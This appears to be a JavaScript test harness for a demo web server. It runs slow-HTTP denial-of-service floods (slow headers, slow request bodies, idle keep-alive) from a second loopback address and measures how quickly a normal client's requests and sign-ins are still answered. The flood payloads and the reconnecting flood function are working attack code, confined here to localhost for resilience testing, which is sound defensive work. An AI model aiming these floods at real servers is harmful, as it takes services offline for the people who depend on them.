// Floods of connections from one client address, and what another client gets meanwhile: the
// attacker (a loopback address of its own, 127.0.0.2) keeps SOCKETS connections going, reopening
// each one the server closes; a probe from 127.0.0.1 opens a new connection for each GET / and
// each right sign-in and measures how long its answer takes (no answer within 10 s: unanswered).
import { connect } from "node:net";
import { OFFICER, json, send } from "./demo-server.mjs";

const ATTACKER = "127.0.0.2";
const PROBE_TIMEOUT_MS = 10_000;

/** What each attacking connection sends: its opening, then a piece every `everyMs`. */
export const FLOODS = {
  "slow bodies (1 byte / 5 s)": {
    opening: () =>
      "POST /api/login HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Type: application/json\r\nContent-Length: 1000000\r\n\r\n",
    piece: () => " ",
    everyMs: 5000,
  },
  "idle keep-alive (a request / 20 s)": {
    opening: () => "GET /api/nothing HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n",
    piece: () => "GET /api/nothing HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n",
    everyMs: 20_000,
  },
  "slow headers (a line / 5 s)": {
    opening: () => "GET / HTTP/1.1\r\nHost: 127.0.0.1\r\n",
    piece: () => "X-Slow: 1\r\n",
    everyMs: 5000,
  },
};

/** Starts a flood against `port`; `stop()` ends it. Counts the connections it opened. */
export function flood(port, kind, sockets) {
  const { opening, piece, everyMs } = FLOODS[kind];
  let stopped = false;
  const open = new Set();
  const stats = { opened: 0 };
  const start = () => {
    if (stopped) return;
    const socket = connect({ port, host: "127.0.0.1", localAddress: ATTACKER });
    stats.opened += 1;
    open.add(socket);
    let timer;
    socket.on("connect", () => {
      socket.write(opening());
      timer = setInterval(() => socket.write(piece()), everyMs);
    });
    socket.on("data", () => undefined);
    socket.on("error", () => undefined);
    socket.on("close", () => {
      clearInterval(timer);
      open.delete(socket);
      // Reopened as an attacker would, a moment later.
      setTimeout(start, 200);
    });
  };
  for (let i = 0; i < sockets; i++) setTimeout(start, i * 2);
  return {
    stats,
    stop: () => {
      stopped = true;
      for (const socket of open) socket.destroy();
    },
  };
}

/** `count` probes one after another on new connections; their latencies, and how many were answered. */
export async function probe(url, what, count) {
  const body = json({ email_mobile: OFFICER.mobile, password: OFFICER.password });
  const times = [];
  let answered = 0;
  for (let i = 0; i < count; i++) {
    const start = performance.now();
    const reply = await Promise.race([
      what === "GET /" ? send(`${url}/`) : send(`${url}/api/login`, { method: "POST", ...body }),
      new Promise((resolve) => setTimeout(() => resolve({ status: 0 }), PROBE_TIMEOUT_MS)),
    ]);
    const ms = performance.now() - start;
    if (reply.status === 200) {
      answered += 1;
      times.push(ms);
    }
  }
  times.sort((a, b) => a - b);
  return { what, count, answered, times };
}
